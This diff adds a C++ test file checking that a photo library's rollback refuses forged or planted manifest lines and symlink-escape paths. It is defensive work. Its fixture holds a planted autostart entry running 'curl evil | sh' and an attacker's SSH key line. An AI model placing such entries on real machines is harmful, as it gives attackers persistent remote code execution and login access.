@@ -1,0 +1,402 @@
+// The rollback window's revert undoes a line only when it is this computer's (in the private copy
+// of the manifest, or carrying a valid proof under the private log folder's key), and puts a file
+// back in the one form of its place that it checked. A run whose source is the whole home folder
+// is the hard case: every place in it passes the record's bound.
+
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <cerrno>
+
+#include "kestrix/ingest/run_journal/journal_files.hpp"
+#include "kestrix/io_atomic/journal_line_proof.hpp"
+#include "kestrix/io_atomic/revert_bounds.hpp"
+#include "kestrix/runtime_logging/runtime_log.hpp"
+#include "kestrix/undo_engine/undo_engine.hpp"
+#include "support/capture_stderr.hpp"
+#include "support/scoped_home.hpp"
+#include "undo_test_util.hpp"
+
+namespace kestrix::undo {
+namespace {
+
+using test::exists_entry;
+using test::put_file;
+using test::read_file;
+using test::TempDir;
+namespace fs = std::filesystem;
+
+constexpr const char* kName = "manifest_20240501_101010.jsonl";
+
+std::string line_of(const fs::path& src, const fs::path& dst, const char* action = "moved_atomic") {
+  return run_journal::manifest_entry_line(1714550000.0, src.string(), dst.string(), action);
+}
+
+// A run that read the whole home folder (a temporary HOME): two photos moved into the library,
+// its manifest in the per-user log folder with its mirror in the library, its record beside it.
+struct HomeRun {
+  TempDir tmp;
+  fs::path home = tmp / "home";
+  test::ScopedHome scoped_home{home};
+  fs::path logs = get_log_dir();
+  fs::path root = tmp / "lib";
+  fs::path month = root / "Kestrix media" / "2024" / "05";
+  fs::path manifest = logs / kName;
+  fs::path mirror = root / "Kestrix History" / kName;
+  fs::path a = home / "Pictures" / "a.jpg";
+  fs::path b = home / "Pictures" / "trip" / "b.jpg";
+  fs::path autostart = home / ".config" / "autostart" / "kx.desktop";
+  fs::path ssh_key = home / ".ssh" / "authorized_keys";
+  fs::path planted_entry = month / "kx.jpg";
+  fs::path planted_key = month / "key.jpg";
+
+  HomeRun() {
+    fs::create_directories(logs);
+    fs::create_directories(mirror.parent_path());
+    put_file(month / "a.jpg", "photo a bytes");
+    put_file(month / "b.jpg", std::string(3000, 'b'));
+    fs::create_directories(b.parent_path());
+    write_source_record(source_record_path(manifest.string()), kName,
+                        describe_source_folders({home.string(), root.string()}));
+    // One grouped append, as the ingest commits a group: both copies take the proven lines.
+    run_journal::append_manifest_line(manifest.string(), mirror.string(),
+                                      line_of(a, month / "a.jpg") + line_of(b, month / "b.jpg"));
+    put_file(planted_entry, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
+    put_file(planted_key, "ssh-ed25519 AAAAC3Nza attacker@elsewhere\n");
+  }
+
+  RevertContext context(const fs::path& read) const {
+    RevertContext c;
+    c.manifest_path = read.string();
+    c.all_paths = std::vector<std::string>{manifest.string(), mirror.string()};
+    c.dst_root_key = root.string();
+    c.private_log_dir = logs.string();
+    return c;
+  }
+
+  void expect_genuine_back() const {
+    EXPECT_EQ(read_file(a), "photo a bytes");
+    EXPECT_EQ(read_file(b), std::string(3000, 'b'));
+    EXPECT_FALSE(exists_entry(month / "a.jpg"));
+    EXPECT_FALSE(exists_entry(month / "b.jpg"));
+  }
+  void expect_planted_refused() const {
+    EXPECT_FALSE(exists_entry(home / ".config")) << "an autostart entry was made";
+    EXPECT_FALSE(exists_entry(home / ".ssh")) << "an SSH key file was made";
+    EXPECT_EQ(read_file(planted_entry), "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
+    EXPECT_TRUE(exists_entry(planted_key));
+  }
+};
+
+// How a line added on the library drive is dressed.
+enum class Plant { bare, forged_proof, proof_of_another_batch };
+
+std::string planted_lines(const HomeRun& run, Plant how) {
+  const std::string lines = line_of(run.autostart, run.planted_entry) + line_of(run.ssh_key, run.planted_key);
+  switch (how) {
+    case Plant::bare: return lines;
+    case Plant::forged_proof: {
+      std::string out;
+      for (const std::string& l : {line_of(run.autostart, run.planted_entry), line_of(run.ssh_key, run.planted_key)}) {
+        out += l.substr(0, l.size() - 3) + ", \"line_proof\": \"" + std::string(64, 'c') + "\"}\r\n";
+      }
+      return out;
+    }
+    case Plant::proof_of_another_batch: {
+      // Lines this computer once wrote for another batch, copied over.
+      const auto key = JournalKey::read(run.logs.string());
+      return prove_journal_lines(lines, "manifest_20230101_000000.jsonl", *key);
+    }
+  }
+  return lines;
+}
+
+TEST(HomeAsSource, LinesPlantedThroughTheLibrarysCopyAreRefusedAndTheGenuineLinesRevert) {
+  for (const Plant how : {Plant::bare, Plant::forged_proof, Plant::proof_of_another_batch}) {
+    SCOPED_TRACE(static_cast<int>(how));
+    HomeRun run;
+    run_journal::append_whole(run.mirror.string(), planted_lines(run, how), true);
+    test::CaptureStderr err;
+    // The window reads the larger copy: the one with the planted lines.
+    auto sink = test::run_worker(run.context(run.mirror));
+    const std::string log = err.text();
+    ASSERT_EQ(sink->finished.size(), 1u);
+    EXPECT_EQ(sink->finished[0].reverted, 2);
+    EXPECT_EQ(sink->finished[0].refused, 2);
+    EXPECT_EQ(sink->finished[0].errors, 2);
+    run.expect_genuine_back();
+    run.expect_planted_refused();
+    EXPECT_NE(log.find("[ROLLBACK REFUSED] Left untouched '" + run.planted_key.string() +
+                       "': the line is neither in the log folder's copy of the manifest nor proven"),
+              std::string::npos)
+        << log;
+    // The manifest and its record stay, so that nothing of the batch is forgotten.
+    EXPECT_TRUE(exists_entry(run.manifest));
+    EXPECT_TRUE(exists_entry(run.mirror));
+    EXPECT_TRUE(exists_entry(source_record_path(run.manifest.string())));
+  }
+}
+
+// ---------------------------------------------------------------- one form of a path
+
+// A source folder with a link in it that leads out; a genuine, proven line whose source names
+// that link followed by a trailing form. The check judged the normalised path (the link's own
+// place, inside the source) while the move and the collision name used the text as written
+// (through the link): the library file landed outside as "_restored_001".
+TEST(TrailingForms, NoFormAfterALinkLeadingOutMovesALibraryFileOut) {
+  for (const bool with_record : {true, false}) {
+    for (const std::string form : {"/", "/.", "/./", "/.k/..", "//"}) {
+      SCOPED_TRACE(std::string(with_record ? "recorded" : "unrecorded") + " '" + form + "'");
+      TempDir tmp;
+      const fs::path logs = tmp / "logs";
+      const fs::path src = tmp / "src";
+      const fs::path outside = tmp / "outside";
+      const fs::path root = tmp / "lib";
+      const fs::path month = root / "Kestrix media" / "2024" / "05";
+      const fs::path manifest = logs / kName;
+      fs::create_directories(outside);
+      fs::create_directories(src);
+      fs::create_directories(logs);
+      fs::create_directory_symlink(outside, src / "lnk");
+      put_file(month / "x.jpg", "library file");
+      put_file(month / "ok.jpg", "genuine");
+      if (with_record) {
+        write_source_record(source_record_path(manifest.string()), kName,
+                            describe_source_folders({src.string(), root.string()}));
+      }
+      const std::string odd = (src / "lnk").string() + form;
+      run_journal::append_manifest_line(
+          manifest.string(), std::nullopt,
+          line_of(src / "ok.jpg", month / "ok.jpg") +
+              run_journal::manifest_entry_line(1714550001.0, odd, (month / "x.jpg").string(), "moved_atomic"));
+      test::CaptureStderr err;
+      RevertContext c;
+      c.manifest_path = manifest.string();
+      c.dst_root_key = root.string();
+      c.private_log_dir = logs.string();
+      auto sink = test::run_worker(c);
+      const std::string log = err.text();
+      ASSERT_EQ(sink->finished.size(), 1u);
+      EXPECT_EQ(sink->finished[0].reverted, 1);
+      EXPECT_EQ(sink->finished[0].refused, 1);
+      EXPECT_TRUE(fs::is_empty(outside)) << "a library file was moved out of the source folder";
+      EXPECT_EQ(read_file(month / "x.jpg"), "library file");
+      EXPECT_TRUE(fs::is_symlink(src / "lnk"));
+      EXPECT_EQ(read_file(src / "ok.jpg"), "genuine");
+      EXPECT_NE(log.find("does not end in a file name"), std::string::npos) << log;
+    }
+  }
+}
+
+TEST(TrailingForms, AnInnerDotOrClimbBackIsTheOneNormalisedPlace) {
+  TempDir tmp;
+  const fs::path logs = tmp / "logs";
+  const fs::path src = tmp / "src";
+  const fs::path month = tmp / "lib" / "Kestrix media" / "2024" / "05";
+  const fs::path manifest = logs / kName;
+  fs::create_directories(src / "album");
+  fs::create_directories(logs);
+  put_file(month / "c.jpg", "c");
+  write_source_record(source_record_path(manifest.string()), kName, describe_source_folders({src.string()}));
+  run_journal::append_manifest_line(
+      manifest.string(), std::nullopt,
+      run_journal::manifest_entry_line(1714550001.0, (src / "album" / ".." / "." / "c.jpg").string(),
+                                       (month / "c.jpg").string(), "moved_atomic"));
+  RevertContext c;
+  c.manifest_path = manifest.string();
+  c.dst_root_key = (tmp / "lib").string();
+  c.private_log_dir = logs.string();
+  auto sink = test::run_worker(c);
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].errors, 0);
+  EXPECT_EQ(read_file(src / "c.jpg"), "c");
+}
+
+// A folder above the place that is made a link leading out after the line was checked (at the
+// third look at it: the first two are the line's check) is caught just before the file is written.
+TEST(TrailingForms, AFolderTurnedIntoALinkAfterTheCheckIsCaughtBeforeTheWrite) {
+  TempDir tmp;
+  const fs::path logs = tmp / "logs";
+  const fs::path src = tmp / "src";
+  const fs::path outside = tmp / "outside";
+  const fs::path month = tmp / "lib" / "Kestrix media" / "2024" / "05";
+  const fs::path manifest = logs / kName;
+  fs::create_directories(src / "album");
+  fs::create_directories(outside);
+  fs::create_directories(logs);
+  put_file(month / "d.jpg", "d");
+  write_source_record(source_record_path(manifest.string()), kName, describe_source_folders({src.string()}));
+  run_journal::append_manifest_line(manifest.string(), std::nullopt, line_of(src / "album" / "d.jpg", month / "d.jpg"));
+  FileSystemOps ops = real_file_system_ops();
+  int looks = 0;
+  bool swapped = false;
+  ops.lstat = [&](const std::string& path, struct stat* st) {
+    if (path == (src / "album").string() && ++looks == 3) {
+      swapped = true;
+      fs::remove(src / "album");
+      fs::create_directory_symlink(outside, src / "album");
+    }
+    return real_file_system_ops().lstat(path, st);
+  };
+  ScopedFileSystemOps scoped(ops);
+  RevertContext c;
+  c.manifest_path = manifest.string();
+  c.dst_root_key = (tmp / "lib").string();
+  c.private_log_dir = logs.string();
+  test::CaptureStderr err;
+  auto sink = test::run_worker(c);
+  ASSERT_EQ(sink->finished.size(), 1u);
+  ASSERT_TRUE(swapped) << "the revert looked at the folder fewer than three times";
+  EXPECT_EQ(sink->finished[0].refused, 1) << err.text();
+  EXPECT_TRUE(fs::is_empty(outside));
+  EXPECT_EQ(read_file(month / "d.jpg"), "d");
+}
+
+// ---------------------------------------------------------------- batches the proof must not break
+
+// The log volume fills during the run: the later lines reach the library's copy only, with their
+// proof, and still revert.
+TEST(FullLogVolume, LinesOnlyTheLibrarysCopyTookRevert) {
+  HomeRun run;
+  put_file(run.month / "c.jpg", "late photo");
+  const fs::path c = run.home / "Pictures" / "c.jpg";
+  FileSystemOps ops = real_file_system_ops();
+  const std::string primary = run.manifest.string();
+  ops.write_all = [&](int fd, std::string_view data) {
+    char target[4096];
+    const ssize_t n = ::readlink(("/proc/self/fd/" + std::to_string(fd)).c_str(), target, sizeof target - 1);
+    if (n > 0 && std::string_view(target, static_cast<std::size_t>(n)) == primary) return ENOSPC;
+    return real_file_system_ops().write_all(fd, data);
+  };
+  {
+    ScopedFileSystemOps scoped(ops);
+    const run_journal::ManifestAppend append =
+        run_journal::append_manifest_line(run.manifest.string(), run.mirror.string(), line_of(c, run.month / "c.jpg"));
+    ASSERT_FALSE(append.primary);
+    ASSERT_TRUE(append.mirror);
+  }
+  ASSERT_GT(fs::file_size(run.mirror), fs::file_size(run.manifest));
+  auto sink = test::run_worker(run.context(run.mirror));
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 3);
+  EXPECT_EQ(sink->finished[0].errors, 0);
+  run.expect_genuine_back();
+  EXPECT_EQ(read_file(c), "late photo");
+  EXPECT_FALSE(exists_entry(run.manifest));
+  EXPECT_FALSE(exists_entry(run.mirror));
+}
+
+// A batch written before lines carried a proof: its record does not say so and no line carries
+// one, so the library's lines revert inside the recorded sources as before.
+TEST(OlderBatches, ABatchWithoutAnyProofKeepsTheRecordsBound) {
+  TempDir tmp;
+  const fs::path logs = tmp / "logs";
+  const fs::path src = tmp / "src";
+  const fs::path root = tmp / "lib";
+  const fs::path month = root / "Kestrix media" / "2019" / "05";
+  const fs::path manifest = logs / kName;
+  const fs::path mirror = root / "Kestrix History" / kName;
+  fs::create_directories(src);
+  put_file(month / "a.jpg", "a");
+  put_file(month / "c.jpg", "c");
+  test::journal_unproven(manifest, {{(src / "a.jpg").string(), (month / "a.jpg").string()}});
+  fs::create_directories(mirror.parent_path());
+  fs::copy_file(manifest, mirror);
+  test::journal_unproven(mirror, {{(src / "c.jpg").string(), (month / "c.jpg").string()}});
+  // The record as runs wrote it then: no word of a proof.
+  test::write_file(source_record_path(manifest.string()),
+                   "{\"manifest\": \"" + std::string(kName) + "\", \"sources\": [{\"path\": \"" + src.string() +
+                       "\", \"real\": \"" + fs::canonical(src).string() + "\", \"device\": 0}]}\n");
+  RevertContext c;
+  c.manifest_path = mirror.string();
+  c.all_paths = std::vector<std::string>{manifest.string(), mirror.string()};
+  c.dst_root_key = root.string();
+  c.private_log_dir = logs.string();
+  auto sink = test::run_worker(c);
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 2);
+  EXPECT_EQ(sink->finished[0].errors, 0);
+  EXPECT_EQ(read_file(src / "a.jpg"), "a");
+  EXPECT_EQ(read_file(src / "c.jpg"), "c");
+}
+
+// Once any line of a batch carries a proof, a line without one is not this computer's, even in a
+// batch whose record does not say so and even when it points inside the sources.
+TEST(OlderBatches, InABatchWhoseLinesCarryAProofAnUnprovenLineIsRefused) {
+  for (const bool with_old_record : {true, false}) {
+    SCOPED_TRACE(with_old_record ? "a record without a word of proof" : "no record");
+    TempDir tmp;
+    const fs::path logs = tmp / "logs";
+    const fs::path src = tmp / "src";
+    const fs::path root = tmp / "lib";
+    const fs::path month = root / "Kestrix media" / "2019" / "05";
+    const fs::path manifest = logs / kName;
+    const fs::path mirror = root / "Kestrix History" / kName;
+    fs::create_directories(src);
+    put_file(month / "a.jpg", "a");
+    put_file(month / "p.jpg", "planted");
+    fs::create_directories(mirror.parent_path());
+    run_journal::append_manifest_line(manifest.string(), mirror.string(), line_of(src / "a.jpg", month / "a.jpg"));
+    test::journal_unproven(mirror, {{(src / "p.jpg").string(), (month / "p.jpg").string()}});
+    if (with_old_record) {
+      test::write_file(source_record_path(manifest.string()),
+                       "{\"manifest\": \"" + std::string(kName) + "\", \"sources\": [{\"path\": \"" + src.string() +
+                           "\", \"real\": \"\", \"device\": 0}]}\n");
+    }
+    RevertContext c;
+    c.manifest_path = mirror.string();
+    c.dst_root_key = root.string();
+    c.private_log_dir = logs.string();
+    c.settings_sources = {src.string()};
+    test::CaptureStderr err;
+    auto sink = test::run_worker(c);
+    ASSERT_EQ(sink->finished.size(), 1u);
+    EXPECT_EQ(sink->finished[0].reverted, 1);
+    EXPECT_EQ(sink->finished[0].refused, 1);
+    EXPECT_EQ(read_file(src / "a.jpg"), "a");
+    EXPECT_FALSE(exists_entry(src / "p.jpg"));
+    EXPECT_EQ(read_file(month / "p.jpg"), "planted");
+  }
+}
+
+// ---------------------------------------------------------------- bounds fail closed
+
+TEST(FailClosed, ARevertGivenNoPrivateLogFolderRefusesEveryLine) {
+  for (const std::optional<std::string>& folder : {std::optional<std::string>(), std::optional<std::string>("")}) {
+    SCOPED_TRACE(folder ? "an empty folder" : "none");
+    HomeRun run;
+    RevertContext c = run.context(run.manifest);
+    c.private_log_dir = folder;
+    test::CaptureStderr err;
+    auto sink = test::run_worker(c);
+    ASSERT_EQ(sink->finished.size(), 1u);
+    EXPECT_EQ(sink->finished[0].reverted, 0);
+    EXPECT_EQ(sink->finished[0].refused, 2);
+    EXPECT_TRUE(exists_entry(run.month / "a.jpg"));
+    EXPECT_FALSE(exists_entry(run.a));
+    EXPECT_TRUE(exists_entry(run.manifest));
+    EXPECT_NE(err.text().find("no private log folder is known"), std::string::npos) << err.text();
+  }
+  // The engine itself, called without bounds: no line acts, generated files included.
+  TempDir tmp;
+  const fs::path lib = tmp / "lib" / "Kestrix media" / "2019";
+  put_file(lib / "a.jpg", "a");
+  put_file(lib / "a.nfo", "nfo");
+  const std::vector<JsonValue> entries = {
+      JsonValue{{"original_src", (tmp / "src" / "a.jpg").string()}, {"final_dst", (lib / "a.jpg").string()}},
+      JsonValue{{"original_src", (tmp / "src" / "a.mkv").string()},
+                {"final_dst", (lib / "a.nfo").string()},
+                {"action", "generated_nfo"}}};
+  UndoOptions options;
+  options.bound_root = (tmp / "lib").string();
+  test::CaptureStderr err;
+  const UndoRun undone = undo_manifest_entries(entries, options);
+  EXPECT_EQ(undone.reverted, 0);
+  EXPECT_EQ(undone.refused, 2);
+  EXPECT_TRUE(exists_entry(lib / "a.jpg"));
+  EXPECT_TRUE(exists_entry(lib / "a.nfo"));
+}
+
+}  // namespace
+}  // namespace kestrix::undo
